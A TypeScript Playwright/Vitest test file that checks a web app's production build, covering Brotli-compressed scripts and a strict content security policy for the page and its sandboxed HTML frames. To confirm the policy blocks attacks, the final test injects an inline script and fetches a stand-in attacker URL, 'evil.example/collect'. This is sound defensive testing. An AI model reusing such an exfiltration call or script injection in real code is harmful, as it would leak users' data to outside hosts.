import { createHash } from 'node:crypto';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import type { Response } from 'playwright-core';
import { sanitisedEventAttribute, startJourney } from './journey';
import type { Journey } from './journey';

/** Records every refusal of the page's content security policy as "directive blocked-address". */
function recordViolations(): void {
  if (window !== window.top) return;
  const seen: string[] = [];
  (window as unknown as { violations: string[] }).violations = seen;
  document.addEventListener('securitypolicyviolation', (event) => {
    seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
  });
}

// Every journey drives the production build; this one holds its content security policy.
describe('the production build', () => {
  let journey: Journey;

  beforeAll(async () => {
    journey = await startJourney();
  });
  afterAll(async () => {
    await journey?.close();
  });

  it('sends its scripts compressed with Brotli to a browser that takes it', async () => {
    const { page } = journey;
    const encodings = new Map<string, string | undefined>();
    const record = (response: Response) => {
      const file = /^\/assets\/([^/]+)-[\w-]{8}\.js$/.exec(new URL(response.url()).pathname)?.[1];
      if (file !== undefined) encodings.set(file, response.headers()['content-encoding']);
    };
    page.on('response', record);
    await journey.open('/');
    await page.getByRole('navigation', { name: '主選單' }).waitFor();
    page.off('response', record);
    // The entry, start-up's chunks and the view library: what comes before the first screen.
    for (const chunk of ['index', 'startup', 'first_screen', 'react', 'configcat'])
      expect([chunk, encodings.get(chunk)]).toEqual([chunk, 'br']);
  });

  it('starts under its content security policy, which lets HTML frames run only their own script', async () => {
    const { page } = journey;
    // A frame document as the HTML views write it, taken from the gallery (whose hostile fragment
    // has an event attribute).
    journey.allowConsole(sanitisedEventAttribute);
    await journey.open('/__gallery/html');
    const block = page.locator('iframe[title="Gallery"]');
    await block.waitFor();
    const frameDocument = (await block.getAttribute('srcdoc')) ?? '';
    expect(frameDocument).toContain('<script nonce=');

    await page.addInitScript(recordViolations);
    await journey.open('/');
    await page.getByRole('navigation', { name: '主選單' }).waitFor();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // Beside its own files, the frames' one script and the page head's own, each by its hash.
    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/=]+' 'sha256-[A-Za-z0-9+/=]+';/);
    const headScript = (await page.locator('head script:not([src])').textContent()) ?? '';
    expect(policy).toContain(`'sha256-${createHash('sha256').update(headScript).digest('base64')}'`);
    expect(policy).toContain("object-src 'none'");
    expect(policy).toMatch(/^default-src 'self'; /);
    expect(policy).toContain("base-uri 'self'");
    expect(policy).toContain("form-action 'self'");
    expect(policy).toMatch(/frame-src [^;]*https:\/\/www\.youtube\.com/);
    // The stand-ins each by its own address, no other port of this machine.
    const configOrigin = new URL(inject('standInUrls').config).origin;
    expect(policy).toContain(`connect-src 'self' ${configOrigin} `);
    expect(policy).not.toMatch(/:\*/);
    const violations = () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
    expect(await violations()).toEqual([]);

    // Our frame script runs in a sandboxed frame of the built page (which inherits its policy) and
    // reports with the nonce it was handed; a script of anyone else's and a call elsewhere are refused.
    const report = await page.evaluate(
      (srcdoc) =>
        new Promise<unknown>((resolve) => {
          const frame = document.createElement('iframe');
          frame.sandbox.add('allow-scripts');
          frame.name = JSON.stringify({
            nonce: 'production-check',
            heightMode: 'container',
            anchorScroll: false,
          });
          frame.srcdoc = srcdoc;
          window.addEventListener('message', (event) => {
            if (event.source === frame.contentWindow) resolve(event.data);
          });
          setTimeout(() => resolve('no report within 10 s'), 10_000);
          document.body.append(frame);
        }),
      frameDocument,
    );
    expect(report).toMatchObject({ channel: 'varnel-html-frame', nonce: 'production-check', kind: 'height' });

    // The refusals of the policy that follow are provoked here.
    journey.allowConsole(/Executing inline script violates the following Content Security Policy/);
    journey.allowConsole(/evil\.example\/collect/);
    await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true;';
      document.body.append(script);
      await fetch('https://evil.example/collect').catch(() => undefined);
    });
    expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
    await expect
      .poll(violations)
      .toEqual(
        expect.arrayContaining(['script-src-elem inline', 'connect-src https://evil.example/collect']),
      );
  });
});
